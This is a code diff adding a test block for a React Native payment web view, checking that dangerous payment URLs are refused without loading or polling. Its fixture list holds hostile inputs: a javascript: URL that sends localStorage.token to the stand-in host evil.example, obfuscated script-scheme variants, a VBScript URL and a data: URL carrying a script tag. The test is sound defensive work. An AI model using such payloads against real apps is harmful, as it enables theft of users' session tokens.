@@ -112,6 +112,30 @@ describe('the page', () => {
   });
 });
 
+describe('an order answer naming an address that is no web page', () => {
+  it.each([
+    ['a script', 'javascript:fetch("//evil.example/?" + localStorage.token)'],
+    ['a script in mixed case with a tab inside', 'JaVa\tScRiPt:alert(1)'],
+    ['a script with a newline inside', 'java\nscript:alert(1)'],
+    ['a VBScript', 'VBScript:msgbox(1)'],
+    ['a data page', 'data:text/html,<script>alert(1)</script>'],
+    ['no address at all', ''],
+  ])('never loads %s, says so, and waits for nothing', async (_case, paymentUrl) => {
+    onRequest('POST', STATUS, { body: { success: true, result: { status: 'SUCCESS' } } });
+    render(
+      <PaymentWebView route={{ params: { paymentUrl, orderId: 'ord_1', phone: PHONE, requestId: 'r7' } }} />,
+    );
+    await act(async () => {});
+    expect(fakeWebView.loads).toEqual([]);
+    expect(screen.getByTestId('payment-page-refused')).toBeTruthy();
+    expect(screen.queryByTestId('verify-payment')).toBeNull();
+    await advance(60_000);
+    expect(statusCalls()).toBe(0);
+    fireEvent.press(screen.getByLabelText('Back'));
+    expect(popMock).toHaveBeenCalledWith('r7');
+  });
+});
+
 describe('automatic polling', () => {
   it('asks every 8 seconds after each answer and gives up at the first answer past two minutes', async () => {
     onRequest('POST', STATUS, PENDING);
